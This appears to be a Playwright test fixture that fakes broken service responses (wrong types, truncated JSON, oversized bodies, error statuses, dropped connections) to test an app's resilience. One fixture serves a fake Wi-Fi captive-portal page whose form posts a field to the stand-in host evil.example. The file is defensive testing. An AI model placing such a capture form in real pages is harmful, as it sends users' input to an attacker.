// Broken answers of the services, made from the real answer by route interception: what a bad network, a captive
// portal or a faulty service can send instead.
import type { Route } from '@playwright/test';

const corsHeaders = { 'access-control-allow-origin': '*' };

async function realJson(route: Route): Promise<unknown> {
  const response = await route.fetch();
  try {
    return (await response.json()) as unknown;
  } catch {
    return null;
  }
}

/**
 * Answers with `value` made from the real answer. A request the page gave up while the real answer was fetched
 * (a reload) is handled already, and there is nothing left to answer.
 */
async function sendJson(route: Route, value: unknown): Promise<void> {
  try {
    await route.fulfill({ status: 200, contentType: 'application/json', headers: corsHeaders, body: JSON.stringify(value) });
  } catch (error) {
    if (!String(error).includes('Route is already handled')) throw error;
  }
}

/** Every object emptied: each key the app reads is missing. */
function withoutKeys(value: unknown): unknown {
  if (Array.isArray(value)) return value.map(withoutKeys);
  return typeof value === 'object' && value !== null ? {} : value;
}

/** Every value of another type than the one it had: texts become numbers, numbers texts, lists objects. */
function withWrongTypes(value: unknown): unknown {
  if (Array.isArray(value)) return value.length === 0 ? {} : value.map(withWrongTypes);
  if (typeof value === 'object' && value !== null) {
    return Object.fromEntries(Object.entries(value).map(([key, item]) => [key, withWrongTypes(item)]));
  }
  if (typeof value === 'string') return 7;
  if (typeof value === 'number') return 'tujuh';
  return typeof value === 'boolean' ? 'ya' : 0;
}

const fiveMegabytes = 5 * 1024 * 1024;

/** The answer grown past 5 MB: its lists repeated, or a long text beside its keys. */
function inflated(value: unknown): unknown {
  if (Array.isArray(value) && value.length > 0) {
    const copies = Math.ceil(fiveMegabytes / Math.max(1, JSON.stringify(value).length));
    return Array.from({ length: copies }, () => value).flat();
  }
  if (typeof value === 'object' && value !== null) return { ...value, filler: 'x'.repeat(fiveMegabytes) };
  return 'x'.repeat(fiveMegabytes);
}

export interface Malformation {
  name: string;
  respond(route: Route): Promise<void>;
}

export const malformations: readonly Malformation[] = [
  { name: 'missing keys', respond: async (route) => sendJson(route, withoutKeys(await realJson(route))) },
  { name: 'wrong types', respond: async (route) => sendJson(route, withWrongTypes(await realJson(route))) },
  { name: 'null', respond: (route) => sendJson(route, null) },
  {
    name: 'an empty body',
    respond: (route) => route.fulfill({ status: 200, contentType: 'application/json', headers: corsHeaders, body: '' }),
  },
  {
    name: 'not JSON',
    respond: (route) =>
      route.fulfill({ status: 200, contentType: 'application/json', headers: corsHeaders, body: '{"data": [{"nama": ' }),
  },
  {
    name: 'an HTML page',
    respond: (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        headers: corsHeaders,
        body: '<!doctype html><title>Wi-Fi</title><form action="http://evil.example/"><input name="p"></form>',
      }),
  },
  {
    name: 'status 500',
    respond: (route) => route.fulfill({ status: 500, contentType: 'application/json', headers: corsHeaders, body: '{}' }),
  },
  {
    name: 'status 404',
    respond: (route) => route.fulfill({ status: 404, contentType: 'text/plain', headers: corsHeaders, body: 'Not Found' }),
  },
  { name: '5 MB', respond: async (route) => sendJson(route, inflated(await realJson(route))) },
  { name: 'a closed connection', respond: (route) => route.abort('connectionclosed') },
];
